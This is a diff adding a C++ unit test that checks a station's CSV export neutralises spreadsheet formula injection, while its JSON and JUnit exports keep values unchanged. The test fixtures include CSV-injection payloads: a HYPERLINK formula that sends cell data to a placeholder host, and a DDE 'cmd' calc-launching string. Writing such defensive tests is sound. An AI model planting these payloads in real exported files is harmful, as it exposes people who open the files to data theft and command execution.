@@ -5,6 +5,7 @@
 #include <sstream>
 
 #include "station/domain/export.hpp"
+#include "station/station_harness.hpp"
 
 namespace kelpo::station::test {
 namespace {
@@ -57,6 +58,50 @@ TEST(Export, WritesTheKnownShiftByteForByte) {
     EXPECT_EQ(exportCsv({}), golden("export-empty.csv"));
     EXPECT_EQ(exportJson({}), golden("export-empty.json"));
     EXPECT_EQ(exportJunit({}), golden("export-empty.xml"));
+}
+
+// Texts a spreadsheet would run as formulas open as text in CSV: a leading ' inside a quoted
+// cell. Numbers, negative ones included, stay numbers; JSON and JUnit keep every text exactly.
+TEST(Export, CsvCellsThatLookLikeFormulasOpenAsText) {
+    Json doc = record("rec-formula-01", "100200320", "FAIL", "2026-12-17T08:00:00Z",
+                      Json::array({step("wifi_signal", -80.5, "FAIL", "dBm", -75, -10), step("fw", "=1+2", "FAIL")}));
+    doc["firmware"] = "=HYPERLINK(\"http://x.example/?\"&A1,\"update\")";
+    doc["station"] = "+bay 2";
+    doc["operator"] = "-ann";
+    doc["work_order"] = "@SUM(A1:A9)";
+    doc["sn_read"] = "\t100200320";
+    doc["steps"][1]["note"] = "\r=cmd|' /C calc'!A0";
+    doc["steps"][1]["body"] = "=not exported to CSV";
+    doc["steps"][0]["note"] = "a -3 dB drop, = or + inside is harmless";
+    const std::vector<StoredDocument> docs = {{doc.dump(), 1, "2026-12-17T08:00:01.000Z"}};
+    const auto rows = parseCsv(exportCsv(docs));
+    ASSERT_EQ(rows.size(), 3U);
+    const auto& head = rows[0];
+    const auto col = [&](const std::string& name) {
+        return static_cast<std::size_t>(std::find(head.begin(), head.end(), name) - head.begin());
+    };
+    const auto& wifi = rows[1];
+    const auto& fw = rows[2];
+    EXPECT_EQ(fw[col("firmware")], "'=HYPERLINK(\"http://x.example/?\"&A1,\"update\")");
+    EXPECT_EQ(fw[col("station")], "'+bay 2");
+    EXPECT_EQ(fw[col("operator")], "'-ann");
+    EXPECT_EQ(fw[col("work_order")], "'@SUM(A1:A9)");
+    EXPECT_EQ(fw[col("sn_read")], "'\t100200320");
+    EXPECT_EQ(fw[col("value")], "'=1+2");
+    EXPECT_EQ(fw[col("note")], "'\r=cmd|' /C calc'!A0");
+    EXPECT_EQ(wifi[col("note")], "a -3 dB drop, = or + inside is harmless");
+    EXPECT_EQ(wifi[col("value")], "-80.5");
+    EXPECT_EQ(wifi[col("low")], "-75");
+    EXPECT_EQ(wifi[col("high")], "-10");
+    // The neutralised cell is quoted on the wire, so the ' is part of the text a reader sees.
+    EXPECT_NE(exportCsv(docs).find(",\"'+bay 2\","), std::string::npos);
+
+    const Json json = Json::parse(exportJson(docs));
+    EXPECT_EQ(json[0]["firmware"], doc["firmware"]);
+    EXPECT_EQ(json[0]["steps"][1]["value"], "=1+2");
+    const std::string junit = exportJunit(docs);
+    EXPECT_NE(junit.find("<property name=\"station\" value=\"+bay 2\" />"), std::string::npos) << junit;
+    EXPECT_EQ(junit.find("'+bay"), std::string::npos);
 }
 
 }  // namespace
